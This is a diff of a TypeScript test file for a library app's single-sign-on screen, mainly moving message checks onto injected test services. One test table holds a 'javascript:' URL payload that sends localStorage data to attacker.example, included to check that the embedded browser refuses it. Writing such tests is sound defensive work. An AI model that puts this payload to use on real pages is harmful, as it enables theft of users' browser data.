@@ -4,8 +4,8 @@ import { NavigationService } from '../../routes/NavigationService';
 import { Routes } from '../../routes/Routes';
 import { CryptoService } from '../../utilities/CryptoService';
 import { recentLogLines } from '../../utilities/log';
-import { UserRecords } from '../../utilities/UserRecords';
-import { AppSnackBar, SnackBarType } from '../../widgets/AppSnackBar';
+import type { UserRecords } from '../../utilities/UserRecords';
+import { createTestServices, type TestServices } from '../../test/testServices';
 import {
   isSsoResult,
   SSO_RESULT_SCRIPT,
@@ -18,25 +18,32 @@ const ADDRESS = 'https://library.example/sso/giris';
 const RESULT = '"U2FsdGVkX1+abc/def=="';
 
 let navigation: NavigationService;
+let services: TestServices;
 let records: UserRecords;
-let releaseHost: () => void;
+/** The messages shown, as [type, text]. */
+const shown = () => services.ui.texts();
+
+/** The screen's view model over a browser of its own. */
+function screenOf(address: string, browser: MemoryEmbeddedBrowser) {
+  services.adapters.embeddedBrowser = browser;
+  return new SSOViewModel(address, services, { navigation });
+}
 
 beforeAll(async () => {
   await loadLanguage('0');
 });
 
-beforeEach(() => {
+beforeEach(async () => {
   vi.useFakeTimers();
   navigation = NavigationService.resetForTest();
   navigation.attach({ name: '/login' });
-  records = UserRecords.resetForTest();
+  services = await createTestServices();
+  records = services.session;
   records.libraryUrl = 'https://library.example/lib/KTP002';
   records.selectedLibrary = { ktpkodu: 'KTP002', ssogiris: ADDRESS };
-  releaseHost = AppSnackBar.attachHost();
 });
 
 afterEach(() => {
-  releaseHost();
   vi.useRealTimers();
 });
 
@@ -44,7 +51,7 @@ afterEach(() => {
 function openScreen(results: string[] = []) {
   const closed = navigation.push<string>(Routes.sso, ADDRESS);
   const browser = new MemoryEmbeddedBrowser(results);
-  const vm = new SSOViewModel(ADDRESS, { browser, navigation, records });
+  const vm = screenOf(ADDRESS, browser);
   vm.init();
   const session = browser.last!;
   let outcome: { result: string | undefined } | undefined;
@@ -104,9 +111,7 @@ describe('SSOViewModel', () => {
     expect(outcome()).toEqual({ result: undefined });
     expect(session.scripts).toHaveLength(60);
     expect(vm.isPolling).toBe(false);
-    expect(AppSnackBar.queue.value.map((m) => [m.type, m.message])).toEqual([
-      [SnackBarType.error, getLanguageValue('islemYapilmadi2')],
-    ]);
+    expect(shown()).toEqual([['error', getLanguageValue('islemYapilmadi2')]]);
     expect(getLanguageValue('islemYapilmadi2')).not.toBe('');
   });
 
@@ -146,7 +151,7 @@ describe('SSOViewModel', () => {
     expect(session.closed).toBe(true);
     await ticks(70);
     expect(session.scripts).toHaveLength(1);
-    expect(AppSnackBar.queue.value).toEqual([]);
+    expect(shown()).toEqual([]);
   });
 
   it('leaves the screen below alone when a result arrives after the user went back', async () => {
@@ -178,11 +183,11 @@ describe('SSOViewModel', () => {
 
   it('lets the page of the sign-on address answer besides the page it opens', () => {
     const browser = new MemoryEmbeddedBrowser();
-    new SSOViewModel('https://idp.example:8443/sso/giris', { browser, navigation, records });
+    screenOf('https://idp.example:8443/sso/giris', browser);
     expect(browser.last?.options.trustedOrigins).toEqual(['https://idp.example:8443']);
   });
 
-  const errors = () => AppSnackBar.queue.value.map((m) => [m.type, m.message] as const);
+  const errors = shown;
 
   it.each([
     ['javascript:', 'javascript:fetch("https://attacker.example/?"+localStorage.length)//'],
@@ -199,7 +204,7 @@ describe('SSOViewModel', () => {
       expect(session.refusedUrls).toHaveLength(1);
       expect(session.calls).not.toContain('clearCacheAndLocalStorage');
       expect(outcome()).toEqual({ result: undefined });
-      expect(errors()).toEqual([[SnackBarType.error, getLanguageValue('_baglantiAcilamadi')]]);
+      expect(errors()).toEqual([['error', getLanguageValue('_baglantiAcilamadi')]]);
       await ticks(5);
       expect(session.scripts).toEqual([]);
     },
@@ -213,21 +218,17 @@ describe('SSOViewModel', () => {
     expect(outcome()).toEqual({ result: undefined });
     expect(vm.isPolling).toBe(false);
     expect(session.closed).toBe(true);
-    expect(errors()).toEqual([
-      [SnackBarType.error, getLanguageValue('_ssoTarayicidaDesteklenmiyor')],
-    ]);
+    expect(errors()).toEqual([['error', getLanguageValue('_ssoTarayicidaDesteklenmiyor')]]);
   });
 
   it("says the same when the browser refuses the web address (a page of the app's own origin)", async () => {
     const browser = new MemoryEmbeddedBrowser();
     const closed = navigation.push<string>(Routes.sso, ADDRESS);
-    const vm = new SSOViewModel(ADDRESS, { browser, navigation, records });
+    const vm = screenOf(ADDRESS, browser);
     browser.last!.loadUrl = () => false;
     vm.init();
     await expect(closed).resolves.toBeUndefined();
-    expect(errors()).toEqual([
-      [SnackBarType.error, getLanguageValue('_ssoTarayicidaDesteklenmiyor')],
-    ]);
+    expect(errors()).toEqual([['error', getLanguageValue('_ssoTarayicidaDesteklenmiyor')]]);
   });
 });
 
